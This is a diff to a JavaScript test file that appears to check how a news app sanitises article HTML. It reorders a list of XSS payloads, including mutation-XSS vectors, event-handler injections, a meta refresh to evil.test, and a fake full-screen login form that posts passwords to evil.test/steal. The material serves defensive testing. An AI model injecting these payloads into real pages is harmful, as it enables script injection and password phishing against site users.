@@ -151,7 +151,10 @@ describe('article', () => {
 })
 
 describe('news bodies through the app', () => {
+  // Ordinary markup first: the parser-confusion payloads at the end swallow whatever follows them.
   const PAYLOADS = [
+    '<p id="app" class="vlrn-shell">正文<strong>重要</strong></p>',
+    '<a href="https://news.test/original" target="_self">阅读原文</a>',
     '<script>window.__xss=1</script>',
     '<img src=x onerror="window.__xss=1">',
     '<svg onload="window.__xss=1"><circle r=1 /></svg>',
@@ -162,14 +165,12 @@ describe('news bodies through the app', () => {
     '<iframe src="https://frame.test/"></iframe><frameset><frame src="x"></frameset>',
     '<object data="javascript:window.__xss=1"></object><embed src="javascript:window.__xss=1">',
     '<div onclick="window.__xss=1" onmouseover="window.__xss=1">x</div>',
-    '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss=1">',
-    '<noscript><p title="</noscript><img src=x onerror=window.__xss=1>">',
-    '<details open ontoggle="window.__xss=1">',
     '<style>body{display:none}</style><link rel="stylesheet" href="https://evil.test/a.css"><meta http-equiv="refresh" content="0;url=https://evil.test/">',
     // A full-screen fixed fake login form.
     '<div style="position:fixed;inset:0;z-index:99999;background:#fff"><form action="https://evil.test/steal"><p>请重新登录</p><input name="password" placeholder="请输入密码(假)"><select><option>1</option></select><textarea></textarea><button>登录(假)</button></form></div>',
-    '<p id="app" class="vlrn-shell">正文<strong>重要</strong></p>',
-    '<a href="https://news.test/original" target="_self">阅读原文</a>',
+    '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss=1">',
+    '<noscript><p title="</noscript><img src=x onerror=window.__xss=1>">',
+    '<details open ontoggle="window.__xss=1">',
   ]
   const BODY = PAYLOADS.join('')
 
